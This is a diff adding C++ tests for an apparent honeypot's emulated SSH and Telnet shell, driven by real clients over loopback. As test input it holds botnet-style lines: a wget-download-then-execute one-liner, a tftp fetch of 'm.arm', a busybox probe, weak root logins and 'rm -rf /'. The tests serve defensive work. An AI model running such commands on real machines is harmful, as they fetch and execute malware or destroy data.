@@ -1,0 +1,378 @@
+// The emulated shell behind the Telnet and SSH decoys, through the real clients on a pty
+// (OpenSSH's ssh and inetutils telnet driven by expect, ssh with sshpass for `exec`), on
+// loopback inside a network namespace of this process's own; and the Telnet conversation's
+// shell apart from any socket.
+#include "decoys/listener_manager.h"
+
+#include "core/app_files.h"
+#include "decoys/decoy_test_util.h"
+#include "decoys/protocols/telnet.h"
+#include "decoys/shell/machine.h"
+#include "decoys/shell_service.h"
+#include "support/temp_app_dir.h"
+
+#include <gtest/gtest.h>
+#include <nlohmann/json.hpp>
+
+#include <csignal>
+#include <fcntl.h>
+#include <poll.h>
+#include <sys/stat.h>
+#include <sys/wait.h>
+#include <unistd.h>
+
+#include <filesystem>
+#include <fstream>
+#include <sstream>
+#include <string>
+#include <vector>
+
+namespace vantrel {
+namespace {
+
+using namespace std::chrono_literals;
+using Json = nlohmann::ordered_json;
+
+const std::string netns_problem = test::enter_private_netns();
+
+struct Ran {
+    int status = -1;
+    std::string output;
+};
+
+// Runs `argv` with its output collected, killed (by its own pid) after `limit`.
+Ran run(const std::vector<std::string>& argv, std::chrono::seconds limit = 40s) {
+    Ran result;
+    int out[2];
+    if (::pipe2(out, O_CLOEXEC) != 0)
+        return result;
+    const pid_t pid = ::fork();
+    if (pid == 0) {
+        ::dup2(out[1], 1);
+        ::dup2(out[1], 2);
+        const int null = ::open("/dev/null", O_RDONLY);
+        ::dup2(null, 0);
+        std::vector<char*> args;
+        for (const auto& a : argv)
+            args.push_back(const_cast<char*>(a.c_str()));
+        args.push_back(nullptr);
+        ::execvp(args[0], args.data());
+        ::_exit(127);
+    }
+    ::close(out[1]);
+    const auto end = std::chrono::steady_clock::now() + limit;
+    char buf[4096];
+    for (;;) {
+        pollfd p{out[0], POLLIN, 0};
+        const auto left = std::chrono::duration_cast<std::chrono::milliseconds>(end - std::chrono::steady_clock::now());
+        if (left <= 0ms) {
+            ::kill(pid, SIGKILL);
+            break;
+        }
+        if (::poll(&p, 1, static_cast<int>(left.count())) <= 0)
+            continue;
+        const ssize_t n = ::read(out[0], buf, sizeof buf);
+        if (n <= 0)
+            break;
+        result.output.append(buf, static_cast<std::size_t>(n));
+    }
+    ::close(out[0]);
+    int status = 0;
+    ::waitpid(pid, &status, 0);
+    result.status = WIFEXITED(status) ? WEXITSTATUS(status) : -1;
+    return result;
+}
+
+bool have(const char* program) {
+    return run({"sh", "-c", std::string("command -v ") + program}).status == 0;
+}
+
+std::vector<Json> wait_events(std::size_t count) {
+    std::vector<Json> all;
+    for (const auto& line : test::wait_for_lines(count, 20s))
+        all.push_back(Json::parse(line));
+    return all;
+}
+
+const char* SHELL_LOGINS = R"({"shell_logins": {"pairs": [["root", "admin"]], "root_any_from_attempt": 2}})";
+
+std::shared_ptr<decoys::ShellService> shell_service(const char* settings = SHELL_LOGINS) {
+    return std::make_shared<decoys::ShellService>(decoys::shell::shell_settings(Settings::parse(settings)),
+                                                  decoys::shell::shell_debian_12(), "web01", APP_DIR());
+}
+
+// The recording the event names: a valid asciicast v2 header, then output events in time
+// order; gives their text joined.
+std::string check_recording(const Json& event) {
+    EXPECT_TRUE(event.contains("session_log")) << event.dump();
+    if (!event.contains("session_log"))
+        return {};
+    const std::string relative = event["session_log"];
+    EXPECT_TRUE(relative.starts_with("sessions/")) << relative;
+    const auto path = APP_DIR() / relative;
+    struct stat info {};
+    EXPECT_EQ(::stat(path.c_str(), &info), 0) << path;
+    EXPECT_EQ(info.st_mode & 0777, 0600u);
+    EXPECT_EQ(::stat((APP_DIR() / "sessions").c_str(), &info), 0);
+    EXPECT_EQ(info.st_mode & 0777, 0700u);
+    std::ifstream file(path);
+    std::string line;
+    EXPECT_TRUE(std::getline(file, line));
+    const auto header = nlohmann::json::parse(line);
+    EXPECT_EQ(header["version"], 2);
+    EXPECT_TRUE(header["width"].is_number_unsigned() && header["height"].is_number_unsigned());
+    EXPECT_TRUE(header["timestamp"].is_number());
+    std::string text;
+    double previous = 0;
+    while (std::getline(file, line)) {
+        const auto e = nlohmann::json::parse(line);
+        EXPECT_TRUE(e.is_array() && e.size() == 3u) << line;
+        EXPECT_GE(e[0].get<double>(), previous);
+        previous = e[0].get<double>();
+        EXPECT_EQ(e[1], "o");
+        text += e[2].get<std::string>();
+    }
+    return text;
+}
+
+class ShellClients : public ::testing::Test {
+protected:
+    void SetUp() override {
+        for (const char* tool : {"ssh", "sshpass", "telnet", "expect"}) {
+            if (!have(tool))
+                GTEST_SKIP() << tool << " is missing (scripts/bootstrap installs it)";
+        }
+        DecoyOptions options;
+        options.mode = decoys::DecoyMode::interactive;
+        options.limits.overall = 20s;
+        options.limits.idle = 5s;
+        options.persona = decoys::find_persona("debian-12");
+        options.shell = shell_service();
+        manager = std::make_unique<HoneypotListenerManager>(options);
+        for (const int port : {22, 23}) {
+            if (!manager->listen_port(port).ok)
+                GTEST_SKIP() << "cannot listen on port " << port << "; "
+                             << (netns_problem.empty() ? "in a private network namespace" : netns_problem);
+        }
+    }
+
+    Ran expect(const std::string& script) {
+        const auto file = app_dir.path() / "drive.exp";
+        test::write_file(file, "set timeout 15\n" + script);
+        return run({"expect", "-f", file.string()});
+    }
+
+    test::TempAppDir app_dir{"vantrel-shell-"};
+    std::unique_ptr<HoneypotListenerManager> manager;
+};
+
+const std::string BOT_LINE =
+    "uname -a; cat /proc/cpuinfo | grep name | wc -l; cd /tmp; wget http://10.0.0.1/x.sh; chmod +x x.sh; ./x.sh";
+
+TEST_F(ShellClients, SshWithAPtyRunsABotOneLiner) {
+    const Ran r = expect(R"(
+spawn ssh -tt -p 22 -o StrictHostKeyChecking=no -o UserKnownHostsFile=/dev/null -o LogLevel=ERROR -o PreferredAuthentications=password -o PubkeyAuthentication=no root@127.0.0.1
+expect "password:"
+send "admin\r"
+expect "root@web01:~# "
+send ")" + BOT_LINE + R"(\r"
+expect "root@web01:/tmp# "
+send "exit\r"
+expect eof
+)");
+    EXPECT_EQ(r.status, 0) << r.output;
+    EXPECT_NE(r.output.find("Linux web01 6.1.0-18-amd64 #1 SMP PREEMPT_DYNAMIC Debian 6.1.76-1 (2024-02-01) x86_64 "
+                            "GNU/Linux\r\n2\r\n"),
+              std::string::npos)
+        << r.output;
+    EXPECT_NE(r.output.find("Connecting to 10.0.0.1:80... failed: Connection refused.\r\n"), std::string::npos);
+    EXPECT_NE(r.output.find("-bash: ./x.sh: No such file or directory"), std::string::npos);
+
+    const auto events = wait_events(1);
+    ASSERT_EQ(events.size(), 1u);
+    const Json& e = events[0];
+    EXPECT_EQ(e["logins"], Json::parse(R"([{"user": "root", "password": "admin"}])"));
+    EXPECT_EQ(e["commands"], Json::array({BOT_LINE, "exit"}));
+    EXPECT_EQ(e["downloads"], Json::array({"http://10.0.0.1/x.sh"}));
+    EXPECT_EQ(e["terminal"], "xterm");
+    EXPECT_NE(e["payload"].get<std::string>().find("$ " + BOT_LINE), std::string::npos) << e.dump();
+    const std::string seen = check_recording(e);
+    EXPECT_TRUE(seen.starts_with("Linux web01 6.1.0-18-amd64")) << seen;
+    EXPECT_NE(seen.find("root@web01:~# " + BOT_LINE + "\r\n"), std::string::npos) << seen;
+    EXPECT_TRUE(seen.ends_with("exit\r\nlogout\r\n")) << seen;
+}
+
+TEST_F(ShellClients, SshExecRunsOneCommand) {
+    const Ran r = run({"sshpass", "-p", "admin", "ssh", "-p", "22", "-o", "StrictHostKeyChecking=no", "-o",
+                       "UserKnownHostsFile=/dev/null", "-o", "LogLevel=ERROR", "-o", "PubkeyAuthentication=no",
+                       "root@127.0.0.1", "uname -a; cat /etc/hostname; wget -q 10.0.0.9/y"});
+    EXPECT_EQ(r.output, "Linux web01 6.1.0-18-amd64 #1 SMP PREEMPT_DYNAMIC Debian 6.1.76-1 (2024-02-01) x86_64 "
+                        "GNU/Linux\nweb01\n");
+    EXPECT_EQ(r.status, 4); // wget's status for a failed download, as ssh hands it on
+    const auto events = wait_events(1);
+    ASSERT_EQ(events.size(), 1u);
+    EXPECT_EQ(events[0]["commands"], Json::array({"uname -a; cat /etc/hostname; wget -q 10.0.0.9/y"}));
+    EXPECT_EQ(events[0]["downloads"], Json::array({"http://10.0.0.9/y"}));
+    EXPECT_EQ(check_recording(events[0]), r.output);
+}
+
+TEST_F(ShellClients, SshWrongPasswordIsStillRefused) {
+    const Ran r = run({"sshpass", "-p", "nope", "ssh", "-p", "22", "-o", "StrictHostKeyChecking=no", "-o",
+                       "UserKnownHostsFile=/dev/null", "-o", "LogLevel=ERROR", "-o", "PubkeyAuthentication=no", "-o",
+                       "NumberOfPasswordPrompts=1", "admin@127.0.0.1", "id"});
+    EXPECT_NE(r.status, 0);
+    const auto events = wait_events(1);
+    ASSERT_EQ(events.size(), 1u);
+    EXPECT_FALSE(events[0].contains("commands")) << events[0].dump();
+    EXPECT_FALSE(events[0].contains("session_log"));
+}
+
+TEST_F(ShellClients, TelnetBusyboxProbeAfterTheRuleLetsRootIn) {
+    // The first password is refused; from the second attempt on root gets in with any.
+    const Ran r = expect(R"(
+spawn telnet 127.0.0.1 23
+expect "login: "
+send "root\r"
+expect "Password: "
+send "wrong\r"
+expect "Login incorrect"
+expect "login: "
+send "root\r"
+expect "Password: "
+send "whatever\r"
+expect "root@web01:~# "
+send "enable\r"
+expect "root@web01:~# "
+send "system\r"
+expect "root@web01:~# "
+send "shell\r"
+expect "root@web01:~# "
+send "sh\r"
+expect "root@web01:~# "
+send "/bin/busybox ECCHI\r"
+expect "ECCHI: applet not found"
+expect "root@web01:~# "
+send "tftp -g -r m.arm 10.0.0.5; exit\r"
+expect eof
+)");
+    EXPECT_EQ(r.status, 0) << r.output;
+    const auto events = wait_events(1);
+    ASSERT_EQ(events.size(), 1u);
+    const Json& e = events[0];
+    EXPECT_EQ(e["protocol"], "telnet");
+    EXPECT_EQ(e["logins"],
+              Json::parse(R"([{"user": "root", "password": "wrong"}, {"user": "root", "password": "whatever"}])"));
+    EXPECT_EQ(e["commands"], Json::array({"enable", "system", "shell", "sh", "/bin/busybox ECCHI",
+                                          "tftp -g -r m.arm 10.0.0.5; exit"}));
+    EXPECT_EQ(e["downloads"], Json::array({"tftp://10.0.0.5/m.arm"}));
+    const std::string seen = check_recording(e);
+    EXPECT_NE(seen.find("/bin/busybox ECCHI\r\nECCHI: applet not found\r\nroot@web01:~# "), std::string::npos) << seen;
+}
+
+TEST(ShellSettingsFile, TheProgramsSettingsLetTheLoginIn) {
+    test::TempAppDir dir{"vantrel-shell-settings-"};
+    test::write_file(dir.path() / "honeypot_config.json",
+                     R"({"decoy_mode": "interactive", "persona": "debian-12",
+                         "shell_logins": {"pairs": [["root", "admin"]]}})");
+    HoneypotListenerManager manager; // reads the settings file
+    if (!manager.listen_port(23).ok)
+        GTEST_SKIP() << "cannot listen on port 23; " << netns_problem;
+    // Typed before the daemon's negotiation is answered: still the login, then the shell.
+    const auto exchange =
+        test::talk(23, "root\r\nadmin\r\nwget http://10.0.0.1/a\r\nexit\r\n", test::PeerMode::keep_open);
+    EXPECT_TRUE(exchange.connected);
+    const auto events = wait_events(1);
+    ASSERT_EQ(events.size(), 1u);
+    EXPECT_EQ(events[0]["commands"], Json::array({"wget http://10.0.0.1/a", "exit"}));
+    EXPECT_EQ(events[0]["downloads"], Json::array({"http://10.0.0.1/a"}));
+    (void)check_recording(events[0]);
+}
+
+// Apart from any socket: the telnet conversation as a peer types into it.
+std::string type(decoys::TelnetConversation& c, const std::string& text) {
+    return c.feed(text);
+}
+
+// A daemon that greets at once: no negotiation to wait for.
+const decoys::TelnetIdentity& greeting_at_once() {
+    static const decoys::TelnetIdentity identity = [] {
+        decoys::TelnetIdentity id = decoys::telnet_windows_server_2019();
+        id.opening.clear();
+        return id;
+    }();
+    return identity;
+}
+
+TEST(TelnetShell, CapsRefuseTheLoginAndTheSessionEndsAtItsCommandCap) {
+    test::TempAppDir dir{"vantrel-shell-caps-"};
+    auto service = shell_service(R"({"shell_logins": {"pairs": [["root", "admin"]], "sessions_per_source": 1,
+                                     "commands": 2}})");
+    const auto& identity = greeting_at_once();
+    decoys::TelnetConversation first(identity, service), second(identity, service), other(identity, service);
+    first.set_peer("203.0.113.7");
+    second.set_peer("203.0.113.7");
+    other.set_peer("198.51.100.1");
+    for (auto* c : {&first, &second, &other})
+        (void)c->start();
+    EXPECT_NE(type(first, "root\r\nadmin\r\n").find("root@web01:~# "), std::string::npos);
+    EXPECT_EQ(service->open_shells(), 1u);
+    // The same source past its cap: refused as any wrong password.
+    EXPECT_NE(type(second, "root\r\nadmin\r\n").find("Login Failed"), std::string::npos);
+    EXPECT_NE(type(other, "root\r\nadmin\r\n").find("root@web01:~# "), std::string::npos);
+    EXPECT_TRUE(first.longer_limits().has_value());
+    EXPECT_FALSE(second.longer_limits().has_value());
+
+    (void)type(first, "id\r\n");
+    EXPECT_FALSE(first.finished());
+    EXPECT_EQ(type(first, "echo hi\r\n"), "echo hi\r\nhi\r\n");
+    EXPECT_TRUE(first.finished()); // the second command was its last
+    EXPECT_EQ(first.record.extra["commands"], Json::array({"id", "echo hi"}));
+    EXPECT_TRUE(first.record.extra.contains("session_log"));
+}
+
+TEST(ShellTerminal, KeystrokesAsATerminalAndAsAPipe) {
+    test::TempAppDir dir{"vantrel-shell-keys-"};
+    auto service = shell_service();
+    struct Row {
+        const char* name;
+        bool tty;
+        std::string keys;
+        std::string expected;
+        std::vector<std::string> commands;
+    };
+    const Row rows[] = {
+        {"cr lf", true, "id\r\n", "id\r\nuid=0(root) gid=0(root) groups=0(root)\r\nroot@web01:~# ", {"id"}},
+        {"cr nul", true, std::string("pwd\r\0", 5), "pwd\r\n/root\r\nroot@web01:~# ", {"pwd"}},
+        {"lone lf", true, "pwd\n", "pwd\r\n/root\r\nroot@web01:~# ", {"pwd"}},
+        {"backspace", true, "pwdx\x7f\r", "pwdx\b \b\r\n/root\r\nroot@web01:~# ", {"pwd"}},
+        {"ctrl c drops the line",
+         true,
+         "rm -rf /\x03id\r",
+         "rm -rf /^C\r\nroot@web01:~# id\r\nuid=0(root) gid=0(root) groups=0(root)\r\nroot@web01:~# ",
+         {"id"}},
+        {"ctrl d logs out", true, "\x04", "logout\r\n", {"exit"}},
+        {"pipe: no echo, no prompt", false, "echo a\necho b\r\n", "a\nb\n", {"echo a", "echo b"}},
+        {"controls dropped", true, "echo\x01\x1b ok\r", "echo ok\r\nok\r\nroot@web01:~# ", {"echo ok"}},
+    };
+    for (const Row& row : rows) {
+        ASSERT_TRUE(service->take("192.0.2.1"));
+        decoys::ShellTerminal terminal(*service, "root", "192.0.2.1", row.tty, 80, 24, "xterm");
+        (void)terminal.start();
+        EXPECT_EQ(terminal.keys(row.keys), row.expected) << row.name;
+        decoys::ConversationRecord record;
+        terminal.finish(record, 22);
+        EXPECT_EQ(record.extra["commands"], Json(row.commands)) << row.name;
+    }
+    EXPECT_EQ(service->open_shells(), 0u); // every terminal gave its place back
+}
+
+TEST(TelnetShell, WithoutShellLoginsEveryLoginIsRefused) {
+    decoys::TelnetConversation c(greeting_at_once());
+    (void)c.start();
+    EXPECT_NE(type(c, "root\r\nadmin\r\n").find("Login Failed"), std::string::npos);
+    EXPECT_FALSE(c.record.extra.contains("commands"));
+    EXPECT_FALSE(c.longer_limits().has_value());
+}
+
+} // namespace
+} // namespace vantrel
